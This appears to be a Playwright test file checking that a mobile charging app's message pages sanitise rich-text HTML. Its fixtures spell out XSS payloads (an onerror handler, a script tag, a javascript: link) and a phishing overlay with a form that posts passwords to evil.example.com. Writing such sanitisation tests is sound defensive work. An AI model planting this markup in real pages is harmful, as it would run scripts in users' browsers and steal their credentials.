import { expect, test, type Route } from '@playwright/test'
import { signInEveryLoad } from './sim'

type Kit = { navigateTo(o: { url: string }): Promise<void> }

const RICH =
  '<p>充电<b>优惠</b></p><img src="/none.png" onerror="window.hacked=1">' +
  '<script>window.hacked=2</script><a href="javascript:window.hacked=3" data-test="bad">看看</a>'

/** A picture twice as wide as high, much wider than the phone, its size written in the markup. */
const WIDE_PICTURE = '<img src="/wide-picture.svg" width="800" height="400" alt="">'
const WIDE_SVG = '<svg xmlns="http://www.w3.org/2000/svg" width="800" height="400"><rect width="800" height="400" fill="#5baefe"/></svg>'

const envelope = (data: unknown) => ({ status: 200, contentType: 'application/json', body: JSON.stringify({ success: true, code: '200', msg: '', data }) })

test('a message opens from the list, shows its rich text without anything that runs, and comes back read', async ({ page }) => {
  let read = ''
  await page.route('**/mobile/message/query/page', (route: Route) =>
    route.fulfill(envelope({ pages: 1, resultSet: [{ id: 5, messageType: 1, title: '夜间充电优惠', startTime: '2026-07-15 09:00:00', content: RICH }] })),
  )
  await page.route('**/mobile/message/read?**', (route: Route) => {
    read = new URL(route.request().url()).searchParams.get('messageId') ?? ''
    return route.fulfill(envelope(null))
  })
  await signInEveryLoad(page)
  await page.evaluate(() => (window as unknown as { __kit: Kit }).__kit.navigateTo({ url: '/pages/msg/msg' }))

  const list = page.locator('[data-route="/pages/msg/msg"]')
  const item = list.getByTestId('msg-item')
  await expect(item).toHaveAttribute('data-read', 'false')
  await expect(item.getByTestId('msg-type')).toHaveText('活动消息')
  await page.screenshot({ path: '/tmp/messages-list.png' })
  await item.tap()

  const detail = page.locator('[data-route="/pages/msg/msgDetail"]')
  const content = detail.getByTestId('msg-detail-content')
  await expect(content.locator('b')).toHaveText('优惠')
  await expect(detail.locator('.kit-page__title')).toHaveText('活动消息')
  await expect(content.locator('script')).toHaveCount(0)
  await expect(content.locator('a')).not.toHaveAttribute('href', /javascript:/)
  expect(await content.innerHTML()).not.toContain('onerror')
  await content.locator('a').tap()
  expect(await page.evaluate(() => (window as unknown as { hacked?: number }).hacked)).toBeUndefined()
  expect(read).toBe('5')
  await page.screenshot({ path: '/tmp/messages-detail.png' })

  await page.goBack()
  await expect(item).toHaveAttribute('data-read', 'true')
})

const HOSTILE =
  '<p data-test="hostile-text">请查看新的充电优惠</p>' +
  '<style>.kit-page__bar{background:red!important}body{background:red!important}</style>' +
  '<div style="position:fixed;inset:0;z-index:99999;background:#fff" class="van-overlay" data-test="overlay">假页面</div>' +
  '<form action="https://evil.example.com/steal" method="post"><input name="pwd" placeholder="密码"><button>登录</button></form>' +
  '<iframe src="https://evil.example.com/"></iframe>' +
  '<a href="https://evil.example.com/win" target="_top" data-test="outside">领取优惠</a>'

test('hostile message HTML shows its text, changes nothing outside its box and a link tap leaves the app where it is', async ({ page }) => {
  await page.route('**/mobile/message/query/page', (route: Route) =>
    route.fulfill(envelope({ pages: 1, resultSet: [{ id: 6, messageType: 2, title: '优惠', startTime: '2026-07-15 09:00:00', content: HOSTILE }] })),
  )
  await page.route('**/mobile/message/read?**', (route: Route) => route.fulfill(envelope(null)))
  await signInEveryLoad(page)
  await page.evaluate(() => (window as unknown as { __kit: Kit }).__kit.navigateTo({ url: '/pages/msg/msg' }))
  await page.locator('[data-route="/pages/msg/msg"]').getByTestId('msg-item').tap()

  const detail = page.locator('[data-route="/pages/msg/msgDetail"]')
  const content = detail.getByTestId('msg-detail-content')
  await expect(content.locator('p').first()).toHaveText('请查看新的充电优惠')
  await expect(content.locator('style, form, input, button, iframe')).toHaveCount(0)
  expect(await content.evaluate((box) => [...box.querySelectorAll('*')].filter((el) => el.hasAttribute('style') || el.hasAttribute('class')).length)).toBe(0)

  // the bar keeps its colour and is the top-most thing at its place; the page outside the box is untouched
  const bar = detail.locator('.kit-page__bar')
  expect(await bar.evaluate((el) => getComputedStyle(el).backgroundColor)).not.toBe('rgb(255, 0, 0)')
  expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe('rgb(255, 0, 0)')
  const box = (await content.boundingBox())!
  const barBox = (await bar.boundingBox())!
  expect(await page.evaluate(([x, y]) => document.elementFromPoint(x, y)?.closest('.kit-page__bar') !== null, [barBox.x + 10, barBox.y + barBox.height / 2])).toBe(true)
  const overlay = content.getByText('假页面')
  const overlayBox = (await overlay.boundingBox())!
  expect(overlayBox.y).toBeGreaterThanOrEqual(box.y)
  expect(overlayBox.y + overlayBox.height).toBeLessThanOrEqual(box.y + box.height + 1)
  await page.screenshot({ path: '/tmp/messages-hostile.png' })

  const before = page.url()
  await content.locator('a').tap()
  await page.waitForTimeout(300)
  expect(page.url()).toBe(before)
  await expect(detail).toBeVisible()
  expect(await page.evaluate(() => (window as unknown as { __runtime: { calls: string[] } }).__runtime.calls.filter((call) => call.startsWith('open')))).toEqual(['openURL:https://evil.example.com/win'])
})

test('a picture wider than the screen is narrowed to the message with its shape kept', async ({ page }) => {
  await page.route('**/wide-picture.svg', (route: Route) => route.fulfill({ contentType: 'image/svg+xml', body: WIDE_SVG }))
  await page.route('**/mobile/message/query/page', (route: Route) =>
    route.fulfill(envelope({ pages: 1, resultSet: [{ id: 7, messageType: 1, title: '新站上线', startTime: '2026-07-15 09:00:00', content: `<p>新站上线</p>${WIDE_PICTURE}` }] })),
  )
  await page.route('**/mobile/message/read?**', (route: Route) => route.fulfill(envelope(null)))
  await signInEveryLoad(page)
  await page.evaluate(() => (window as unknown as { __kit: Kit }).__kit.navigateTo({ url: '/pages/msg/msg' }))
  await page.locator('[data-route="/pages/msg/msg"]').getByTestId('msg-item').tap()

  const content = page.locator('[data-route="/pages/msg/msgDetail"]').getByTestId('msg-detail-content')
  const picture = content.locator('img')
  await expect.poll(() => picture.evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth > 0)).toBe(true)
  // layout sizes, which an opening animation does not scale
  const shown = await picture.evaluate((img: HTMLImageElement) => ({ width: img.offsetWidth, height: img.offsetHeight, room: img.parentElement!.clientWidth }))
  expect(shown.width).toBeLessThanOrEqual(shown.room)
  expect(shown.width).toBeLessThan(800)
  expect(shown.height).toBeCloseTo(shown.width / 2, 0)
  await page.screenshot({ path: '/tmp/messages-picture.png' })
})
